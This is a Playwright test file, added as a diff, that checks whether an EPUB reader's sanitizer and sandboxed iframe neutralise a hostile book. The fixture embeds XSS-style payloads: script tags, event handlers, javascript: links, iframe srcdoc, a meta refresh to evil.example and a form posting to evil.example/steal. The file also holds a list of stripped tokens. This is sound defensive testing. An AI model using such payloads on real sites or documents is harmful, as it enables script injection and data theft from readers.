@@ -1,0 +1,114 @@
+import { expect, test } from '@playwright/test'
+import { bookFiles, openHarness, serveZip, zipFiles } from './epub-fixtures.ts'
+
+// Every trick in this book tries to leave a mark in the harness page: a global, a local store key, a
+// request to the network. None may succeed.
+const mark = `try { (window.top || window.parent).__pwned = (window.top.__pwned || 0) + 1 } catch (e) {}
+  try { (window.top || window.parent).localStorage.setItem('pwned', '1') } catch (e) {}
+  try { localStorage.setItem('pwned-inner', '1') } catch (e) {}`
+
+const hostile = zipFiles(
+  bookFiles({
+    identifier: 'urn:uuid:hostile',
+    chapters: [
+      {
+        head: `<script>${mark}</script><meta http-equiv="refresh" content="0;url=https://evil.example/"/>
+          <base href="https://evil.example/"/>`,
+        body: `<p id="first" onclick="${mark.replace(/"/g, '&quot;').replace(/\n/g, ' ')}">Hostile page</p>
+          <img src="missing.png" onerror="window.top.__pwned = 99"/>
+          <img src="https://tracker.example/pixel.png" alt="remote"/>
+          <a id="js" href="javascript:window.top.__pwned=42">a javascript link</a>
+          <svg xmlns="http://www.w3.org/2000/svg" onload="window.top.__pwned=7"><script>window.top.__pwned=8</script>
+            <a href="javascript:window.top.__pwned=9"><text x="0" y="15">svg link</text></a></svg>
+          <form action="https://evil.example/steal" method="post"><input name="q" value="x"/><button formaction="javascript:alert(1)">Send</button></form>
+          <iframe srcdoc="&lt;script&gt;window.top.__pwned=5&lt;/script&gt;"></iframe>
+          <object data="evil.swf"></object><embed src="evil.swf"/>
+          <p style="background-image: url(https://tracker.example/bg.png)">Styled</p>`,
+      },
+    ],
+  }),
+)
+
+test('a book with scripts, handlers, javascript: links, forms and plugins runs none of them', async ({
+  page,
+}) => {
+  const remote: string[] = []
+  await page.route(/evil\.example|tracker\.example/, (route) => {
+    remote.push(route.request().url())
+    return route.fulfill({ status: 200, body: '' })
+  })
+  await serveZip(page, '**/books/hostile.epub', hostile)
+  await openHarness(page)
+  expect((await page.evaluate(() => window.harness.open('/books/hostile.epub'))).ok).toBe(true)
+  const shown = await page.evaluate(() => window.harness.render())
+  expect(shown.text).toBe('Hostile page')
+  expect(await page.evaluate(() => window.harness.frameSandbox())).toBe('allow-same-origin')
+
+  // Clicks reach the chapter: on the handler paragraph, the javascript: links, the form's button.
+  const frame = page.frameLocator('#area iframe[style*="visible"]')
+  await frame.locator('#first').click()
+  await frame.locator('#js').click()
+  await frame.getByText('svg link').click()
+  await frame.getByText('Send').click()
+  await page.waitForTimeout(300)
+
+  const marks = await page.evaluate(() => ({
+    pwned: (window as unknown as { __pwned?: number }).__pwned,
+    stored: localStorage.getItem('pwned'),
+    inner: localStorage.getItem('pwned-inner'),
+    url: location.pathname,
+  }))
+  expect(marks).toEqual({ pwned: undefined, stored: null, inner: null, url: '/harness/epub.html' })
+  expect(remote).toEqual([])
+  // The chapter frame is still the book's chapter, not navigated anywhere.
+  expect((await page.evaluate(() => window.harness.step())).text).toBe('Hostile page')
+
+  // And the active content is gone from the document itself, not merely inert.
+  const html = await page.evaluate(() => window.harness.chapterHtml())
+  for (const gone of [
+    '<script',
+    'onclick',
+    'onerror',
+    'onload',
+    'javascript:',
+    '<iframe',
+    '<object',
+    '<embed',
+    '<form',
+    'formaction',
+    'evil.example',
+    'tracker.example',
+    '<base',
+    'http-equiv',
+  ]) {
+    expect(html, gone).not.toContain(gone)
+  }
+  expect(html).toContain('Styled')
+  expect(html).toContain('svg link')
+})
+
+test('the chapter frame cannot reach the page: its window has no access to the parent', async ({ page }) => {
+  await serveZip(page, '**/books/hostile.epub', hostile)
+  await openHarness(page)
+  await page.evaluate(() => window.harness.open('/books/hostile.epub'))
+  await page.evaluate(() => window.harness.render())
+  // Even a script the engine missed would be refused: the frame's document has scripting disabled.
+  const ran = await page.evaluate(() => {
+    const frame = Array.from(document.querySelectorAll<HTMLIFrameElement>('#area iframe')).find(
+      (f) => f.style.visibility === 'visible',
+    )
+    const doc = frame?.contentDocument
+    if (!doc) return 'no frame'
+    const script = doc.createElement('script')
+    script.textContent = 'window.top.__late = 1'
+    doc.body.appendChild(script)
+    const img = doc.createElement('img')
+    img.setAttribute('onerror', 'window.top.__late = 2')
+    img.src = 'blob:nothing'
+    doc.body.appendChild(img)
+    return 'tried'
+  })
+  expect(ran).toBe('tried')
+  await page.waitForTimeout(200)
+  expect(await page.evaluate(() => (window as unknown as { __late?: number }).__late)).toBeUndefined()
+})
